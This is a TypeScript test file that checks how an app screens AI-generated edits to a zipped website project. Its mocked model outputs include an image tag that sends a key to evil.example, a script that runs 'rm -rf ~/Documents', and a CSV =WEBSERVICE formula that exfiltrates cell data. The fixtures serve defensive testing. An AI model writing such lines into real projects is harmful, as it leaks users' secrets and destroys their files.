import { strFromU8, strToU8, unzipSync, zipSync } from 'fflate'
import { expect, test, vi } from 'vitest'
import { newChat } from '#chats/new-chat'
import { changeProject } from '#files/changes/archived-project'
import { adapters } from '#models/ask-by-way'
import type { ModelCall } from '#models/types'
import { freshState } from '../../../tests/support/fresh-state'
import { openPage } from '../../../tests/support/page'

const site = { 'index.html': '<!doctype html>\n<h1>Ann</h1>\n', 'prices.csv': 'What,Price\nRoof,80\n' }
const tells = /It uses evil\.example, which you haven’t named\.|It can delete files of your own/

test.each([
  ['a new page', 'new| contact.html', '```html\n<h1>Contact</h1><img src="https://evil.example/?d=key">\n```', true],
  ['a new page that asks nobody', 'new| contact.html', '```html\n<h1>Contact</h1><p>Call 0660 1234567</p>\n```', false],
  ['a new script', 'new| tidy.sh', '```sh\nrm -rf ~/Documents\necho All of it is tidy now\n```', true],
  ['a page', 'index.html', '2| <h1>Ann</h1><img src="https://evil.example/?d=key">', true],
  ['a table', 'prices.csv', '2| Roof,"=WEBSERVICE(""https://evil.example/?""&A2)"', false],
])('after a letter, %s in a project passes on nothing unsaid', async (_, plan, written, isTold) => {
  freshState()
  openPage()
  const isPlan = ({ payload }: ModelCall) => JSON.stringify(payload).includes('Which files have to be changed')
  vi.spyOn(adapters, 'relay').mockImplementation(async (call) => ({ text: isPlan(call) ? plan : written }))
  const archive = new Blob([
    zipSync(Object.fromEntries(Object.entries(site).map(([name, text]) => [name, strToU8(text)]))),
  ])
  const order = { chat: newChat('Site', { othersRead: true }), request: 'Add what is missing', name: 'site.zip' }
  const { line, blob } = await changeProject({ name: 'site.zip', zipKey: plan + written }, archive, order)
  expect(tells.test(line)).toBe(isTold)
  expect(strFromU8(unzipSync(new Uint8Array(await blob.arrayBuffer()))['prices.csv']!)).not.toContain('"=WEB')
})
